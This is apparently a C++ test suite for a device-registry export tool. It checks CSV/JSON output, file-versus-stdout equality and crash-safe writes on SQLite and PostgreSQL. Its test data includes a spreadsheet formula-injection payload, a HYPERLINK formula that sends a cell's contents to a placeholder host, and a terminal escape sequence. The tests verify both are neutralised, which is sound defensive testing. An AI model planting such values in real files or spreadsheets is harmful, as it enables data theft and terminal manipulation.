// registry export through the built tool on both engines: a small registry whose cells hold
// control characters, quotes, formula-like text and bytes that are not UTF-8, exported as the
// tool has always written it; a registry of a few thousand devices written the same to -o as to
// standard output; and a run stopped while it writes -o, which leaves the old file.
#include <gtest/gtest.h>
#include <signal.h>

#include <algorithm>
#include <filesystem>
#include <nlohmann/json.hpp>
#include <set>
#include <string>
#include <utility>
#include <vector>

#include "bytes.h"
#include "registry_test_engines.h"
#include "run_program.h"
#include "status.h"
#include "test_programs.h"

namespace {

namespace fs = std::filesystem;

constexpr std::uint64_t BASE = 0x00124B0000000000ULL;
constexpr std::size_t LARGE_COUNT = 3000;

class registry_export_test : public registry_engine_test {
 protected:
  // Three devices in two batches; their stations, reasons, states and times set as an older
  // program could have recorded them.
  void make_small_registry() {
    registry target = open_initialised();
    std::vector<device_record> first{test_device(BASE, 1), test_device(BASE + 1, 2)};
    std::vector<device_record> second{test_device(BASE + 2, 3)};
    record_batch(target, {"ab12", "line-1"}, first);
    record_batch(target, {"ab12", "line-2"}, second);
    const auto set = [&](std::uint64_t address, const std::string &column, const std::string &to) {
      target.db().execute("UPDATE devices SET " + column + " = $1 WHERE extended_address = $2",
                          std::vector<db_value>{to, eui64_text(address)});
    };
    // PostgreSQL holds only UTF-8 (the test server's encoding): bytes that are not UTF-8 on
    // SQLite only.
    const bool sqlite = GetParam() == test_engine::SQLITE;
    set(BASE, "station", "=HYPERLINK(\"http://x/?\"&A2,\"x\")");
    set(BASE, "issued_at", "2026-12-30T08:00:00Z");
    set(BASE + 1, "state", "void");
    set(BASE + 1, "void_reason",
        "a\x7F"
        "b\xC2\x9B"
        "c\x1B"
        "d" +
            std::string(sqlite ? "\xFF" : "") + "\"e,f\r\n+1");
    set(BASE + 1, "issued_at", "2026-12-31T09:30:00Z");
    set(BASE + 2, "station",
        "\t@x\x1B]0;t\x07" + std::string(sqlite ? "\xC3\x28" : "(") + "\xC2\xA0");
    set(BASE + 2, "state", "programmed");
    set(BASE + 2, "issued_at", "2026-12-31T10:00:00Z");
  }

  run_result run(const std::vector<std::string> &args) const {
    std::vector<std::string> all{"registry", "export", "--registry", url};
    all.insert(all.end(), args.begin(), args.end());
    return tool(dir, all);
  }
};

// As the tool wrote them before it streamed: @NOT_UTF8_1@ and @NOT_UTF8_2@ stand for the bytes
// that are not UTF-8 (SQLite only), @REPLACED@ for the U+FFFD that JSON gives for each.
TEST_P(registry_export_test, writes_what_the_tool_always_wrote) {
  make_small_registry();
  const bool sqlite = GetParam() == test_engine::SQLITE;
  const auto expected = [&](std::string text) {
    for (const auto &[token, bytes] :
         {std::pair<std::string, std::string>{"@NOT_UTF8_1@", sqlite ? "\xFF" : ""},
          {"@NOT_UTF8_2@", sqlite ? "\xC3" : ""},
          {"@REPLACED@", sqlite ? "\xEF\xBF\xBD" : ""}}) {
      for (std::size_t at = text.find(token); at != std::string::npos; at = text.find(token)) {
        text.replace(at, token.size(), bytes);
      }
    }
    return text;
  };
  const std::string csv =
      "extended_address,installcode_and_crc,block_checksum,label,link_key,device_type,station,"
      "batch_id,issued_at,state,void_reason,work_order,product,firmware_sha256,serial,chip_id\x0D"
      "\n"
      "00124B0000000000,01356A9FD4093E73A9DD12477CB1E61BA98A,00000001,Z:00124B0000000000$I:"
      "01356A9FD4093E73A9DD12477CB1E61BA98A,A61257AA010A90461CD98C4E726F40EB,smart_plug,\"'="
      "HYPERLINK(\"\"http://x/?\"\"&A2,\"\"x\"\")\",1,2026-12-30T08:00:00Z,issued,,,,,,\x0D"
      "\n"
      "00124B0000000001,02356A9FD4093E73AADD12477CB1E61B589A,00000003,Z:00124B0000000001$I:"
      "02356A9FD4093E73AADD12477CB1E61B589A,23CA8D3A2E76B86A6651625A0C057EE2,smart_plug,line-1,1,"
      "2026-12-31T09:30:00Z,void,\"a\x7F"
      "b\xC2"
      "\x9B"
      "c\x1B"
      "d@NOT_UTF8_1@\"\"e,f\x0D"
      "\n"
      "+1\",,,,,\x0D"
      "\n"
      "00124B0000000002,03356A9FD4093E73ABDD12477CB1E61BF795,00000001,Z:00124B0000000002$I:"
      "03356A9FD4093E73ABDD12477CB1E61BF795,575202B5CC3BF9AA33D5536F85B83D83,smart_plug,'\x09"
      "@x\x1B"
      "]0;t\x07"
      "@NOT_UTF8_2@(\xC2"
      "\xA0"
      ",2,2026-12-31T10:00:00Z,programmed,,,,,,\x0D"
      "\n"
      "";
  const std::string json =
      "[\n"
      "  {\n"
      "    \"extended_address\": \"00124B0000000000\",\n"
      "    \"installcode_and_crc\": \"01356A9FD4093E73A9DD12477CB1E61BA98A\",\n"
      "    \"block_checksum\": \"00000001\",\n"
      "    \"label\": \"Z:00124B0000000000$I:01356A9FD4093E73A9DD12477CB1E61BA98A\",\n"
      "    \"link_key\": \"A61257AA010A90461CD98C4E726F40EB\",\n"
      "    \"device_type\": \"smart_plug\",\n"
      "    \"station\": \"=HYPERLINK(\\\"http://x/?\\\"&A2,\\\"x\\\")\",\n"
      "    \"batch_id\": 1,\n"
      "    \"issued_at\": \"2026-12-30T08:00:00Z\",\n"
      "    \"state\": \"issued\",\n"
      "    \"void_reason\": \"\",\n"
      "    \"work_order\": null,\n"
      "    \"product\": null,\n"
      "    \"firmware_sha256\": null,\n"
      "    \"serial\": null,\n"
      "    \"chip_id\": null\n"
      "  },\n"
      "  {\n"
      "    \"extended_address\": \"00124B0000000001\",\n"
      "    \"installcode_and_crc\": \"02356A9FD4093E73AADD12477CB1E61B589A\",\n"
      "    \"block_checksum\": \"00000003\",\n"
      "    \"label\": \"Z:00124B0000000001$I:02356A9FD4093E73AADD12477CB1E61B589A\",\n"
      "    \"link_key\": \"23CA8D3A2E76B86A6651625A0C057EE2\",\n"
      "    \"device_type\": \"smart_plug\",\n"
      "    \"station\": \"line-1\",\n"
      "    \"batch_id\": 1,\n"
      "    \"issued_at\": \"2026-12-31T09:30:00Z\",\n"
      "    \"state\": \"void\",\n"
      "    \"void_reason\": \"a\\u007fb\\u009bc\\u001bd@REPLACED@\\\"e,f\\r\\n+1\",\n"
      "    \"work_order\": null,\n"
      "    \"product\": null,\n"
      "    \"firmware_sha256\": null,\n"
      "    \"serial\": null,\n"
      "    \"chip_id\": null\n"
      "  },\n"
      "  {\n"
      "    \"extended_address\": \"00124B0000000002\",\n"
      "    \"installcode_and_crc\": \"03356A9FD4093E73ABDD12477CB1E61BF795\",\n"
      "    \"block_checksum\": \"00000001\",\n"
      "    \"label\": \"Z:00124B0000000002$I:03356A9FD4093E73ABDD12477CB1E61BF795\",\n"
      "    \"link_key\": \"575202B5CC3BF9AA33D5536F85B83D83\",\n"
      "    \"device_type\": \"smart_plug\",\n"
      "    \"station\": \"\\t@x\\u001b]0;t\\u0007@REPLACED@(\xC2"
      "\xA0"
      "\",\n"
      "    \"batch_id\": 2,\n"
      "    \"issued_at\": \"2026-12-31T10:00:00Z\",\n"
      "    \"state\": \"programmed\",\n"
      "    \"void_reason\": \"\",\n"
      "    \"work_order\": null,\n"
      "    \"product\": null,\n"
      "    \"firmware_sha256\": null,\n"
      "    \"serial\": null,\n"
      "    \"chip_id\": null\n"
      "  }\n"
      "]\n"
      "";
  struct export_case {
    std::vector<std::string> args;
    std::string out;
  };
  const export_case cases[] = {
      {{}, csv},
      {{"--format", "json"}, json},
      {{"-o", "out.csv"}, ""},
      {{"--format", "json", "-o", "out.json"}, ""},
      {{"--state", "void"},
       "extended_address,installcode_and_crc,block_checksum,label,link_key,device_type,station,"
       "batch_id,issued_at,state,void_reason,work_order,product,firmware_sha256,serial,chip_id\x0D"
       "\n"
       "00124B0000000001,02356A9FD4093E73AADD12477CB1E61B589A,00000003,Z:00124B0000000001$I:"
       "02356A9FD4093E73AADD12477CB1E61B589A,23CA8D3A2E76B86A6651625A0C057EE2,smart_plug,line-1,1,"
       "2026-12-31T09:30:00Z,void,\"a\x7F"
       "b\xC2"
       "\x9B"
       "c\x1B"
       "d@NOT_UTF8_1@\"\"e,f\x0D"
       "\n"
       "+1\",,,,,\x0D"
       "\n"
       ""},
      {{"--format", "json", "--batch", "2"},
       "[\n"
       "  {\n"
       "    \"extended_address\": \"00124B0000000002\",\n"
       "    \"installcode_and_crc\": \"03356A9FD4093E73ABDD12477CB1E61BF795\",\n"
       "    \"block_checksum\": \"00000001\",\n"
       "    \"label\": \"Z:00124B0000000002$I:03356A9FD4093E73ABDD12477CB1E61BF795\",\n"
       "    \"link_key\": \"575202B5CC3BF9AA33D5536F85B83D83\",\n"
       "    \"device_type\": \"smart_plug\",\n"
       "    \"station\": \"\\t@x\\u001b]0;t\\u0007@REPLACED@(\xC2"
       "\xA0"
       "\",\n"
       "    \"batch_id\": 2,\n"
       "    \"issued_at\": \"2026-12-31T10:00:00Z\",\n"
       "    \"state\": \"programmed\",\n"
       "    \"void_reason\": \"\",\n"
       "    \"work_order\": null,\n"
       "    \"product\": null,\n"
       "    \"firmware_sha256\": null,\n"
       "    \"serial\": null,\n"
       "    \"chip_id\": null\n"
       "  }\n"
       "]\n"
       ""},
      {{"--since", "2026-12-31T09:30:00Z"},
       "extended_address,installcode_and_crc,block_checksum,label,link_key,device_type,station,"
       "batch_id,issued_at,state,void_reason,work_order,product,firmware_sha256,serial,chip_id\x0D"
       "\n"
       "00124B0000000001,02356A9FD4093E73AADD12477CB1E61B589A,00000003,Z:00124B0000000001$I:"
       "02356A9FD4093E73AADD12477CB1E61B589A,23CA8D3A2E76B86A6651625A0C057EE2,smart_plug,line-1,1,"
       "2026-12-31T09:30:00Z,void,\"a\x7F"
       "b\xC2"
       "\x9B"
       "c\x1B"
       "d@NOT_UTF8_1@\"\"e,f\x0D"
       "\n"
       "+1\",,,,,\x0D"
       "\n"
       "00124B0000000002,03356A9FD4093E73ABDD12477CB1E61BF795,00000001,Z:00124B0000000002$I:"
       "03356A9FD4093E73ABDD12477CB1E61BF795,575202B5CC3BF9AA33D5536F85B83D83,smart_plug,'\x09"
       "@x\x1B"
       "]0;t\x07"
       "@NOT_UTF8_2@(\xC2"
       "\xA0"
       ",2,2026-12-31T10:00:00Z,programmed,,,,,,\x0D"
       "\n"
       ""},
      {{"--format", "json", "--station", "line-9"}, "[]\n"},
  };
  for (const export_case &c : cases) {
    const run_result result = run(c.args);
    ASSERT_EQ(result.status, TOOL_OK) << result.err;
    EXPECT_EQ(result.out, expected(c.out)) << c.args.size();
  }
  EXPECT_EQ(read_file(dir / "out.csv"), expected(csv));
  EXPECT_EQ(read_file(dir / "out.json"), expected(json));
  // A terminal gets the cells' control characters as \xNN (and its line discipline adds a CR).
  const run_result shown =
      run_on_terminal(TOOL_PATH, {"registry", "export", "--registry", url}, dir.path);
  EXPECT_EQ(
      shown.out,
      expected(
          "extended_address,installcode_and_crc,block_checksum,label,link_key,device_type,station,"
          "batch_id,issued_at,state,void_reason,work_order,product,firmware_sha256,serial,chip_"
          "id\x0D"
          "\x0D"
          "\n"
          "00124B0000000000,01356A9FD4093E73A9DD12477CB1E61BA98A,00000001,Z:00124B0000000000$I:"
          "01356A9FD4093E73A9DD12477CB1E61BA98A,A61257AA010A90461CD98C4E726F40EB,smart_plug,\"'="
          "HYPERLINK(\"\"http://x/?\"\"&A2,\"\"x\"\")\",1,2026-12-30T08:00:00Z,issued,,,,,,\x0D"
          "\x0D"
          "\n"
          "00124B0000000001,02356A9FD4093E73AADD12477CB1E61B589A,00000003,Z:00124B0000000001$I:"
          "02356A9FD4093E73AADD12477CB1E61B589A,23CA8D3A2E76B86A6651625A0C057EE2,smart_plug,line-1,"
          "1,2026-12-31T09:30:00Z,void,\"a\\x7Fb\\xC2\\x9Bc\\x1Bd@NOT_UTF8_1@\"\"e,f\\x0D\x0D"
          "\n"
          "+1\",,,,,\x0D"
          "\x0D"
          "\n"
          "00124B0000000002,03356A9FD4093E73ABDD12477CB1E61BF795,00000001,Z:00124B0000000002$I:"
          "03356A9FD4093E73ABDD12477CB1E61BF795,575202B5CC3BF9AA33D5536F85B83D83,smart_plug,'\\x09@"
          "x\\x1B]0;t\\x07@NOT_UTF8_2@(\xC2"
          "\xA0"
          ",2,2026-12-31T10:00:00Z,programmed,,,,,,\x0D"
          "\x0D"
          "\n"
          ""));
}

// A few thousand devices, more than a page of rows: -o holds what standard output gets.
TEST_P(registry_export_test, a_file_holds_what_standard_output_gets) {
  {
    registry target = open_initialised();
    std::vector<device_record> devices;
    for (std::size_t i = 0; i < LARGE_COUNT; ++i) {
      devices.push_back(test_device(BASE + i, i + 1));
    }
    record_batch(target, {"ab12", "=line \"1\""}, devices);
  }
  for (const std::string format : {"csv", "json"}) {
    const run_result out = run({"--format", format});
    ASSERT_EQ(out.status, TOOL_OK) << out.err;
    const run_result file = run({"--format", format, "-o", "export." + format});
    ASSERT_EQ(file.status, TOOL_OK) << file.err;
    EXPECT_EQ(read_file(dir / ("export." + format)), out.out) << format;
    if (format == "json") {
      EXPECT_EQ(nlohmann::json::parse(out.out).size(), LARGE_COUNT);
    } else {
      EXPECT_EQ(static_cast<std::size_t>(std::count(out.out.begin(), out.out.end(), '\n')),
                LARGE_COUNT + 1);
    }
  }
}

// A run killed while it writes -o (here by a file size limit, SIGXFSZ, well inside the export)
// leaves the file as it was and no temporary file; the next run writes it whole.
TEST_P(registry_export_test, a_run_killed_while_it_writes_leaves_the_old_file) {
  {
    registry target = open_initialised();
    std::vector<device_record> devices;
    for (std::size_t i = 0; i < LARGE_COUNT; ++i) {
      devices.push_back(test_device(BASE + i, i + 1));
    }
    record_batch(target, {"ab12", "line-1"}, devices);
  }
  write_file(dir / "export.csv", "the old export\n");
  const std::string whole = run({}).out;  // a SQLite reader makes the -wal and -shm files
  std::set<std::string> before;
  for (const fs::directory_entry &entry : fs::directory_iterator(dir.path)) {
    before.insert(entry.path().filename().string());
  }
  for (const std::string format : {"csv", "json"}) {
    const run_result stopped =
        run_tool_program("prlimit",
                         {"--fsize=65536", TOOL_PATH, "registry", "export", "--registry", url,
                          "--format", format, "-o", "export.csv"},
                         dir.path);
    EXPECT_EQ(stopped.status, 128 + SIGXFSZ) << stopped.err;
    EXPECT_EQ(read_file(dir / "export.csv"), "the old export\n");
    std::set<std::string> after;
    for (const fs::directory_entry &entry : fs::directory_iterator(dir.path)) {
      after.insert(entry.path().filename().string());
    }
    EXPECT_EQ(after, before);
  }
  const run_result again = run({"-o", "export.csv"});
  ASSERT_EQ(again.status, TOOL_OK) << again.err;
  EXPECT_EQ(read_file(dir / "export.csv"), whole);
}

INSTANTIATE_TEST_SUITE_P(engines, registry_export_test,
                         ::testing::Values(test_engine::SQLITE, test_engine::POSTGRES),
                         engine_name);

}  // namespace
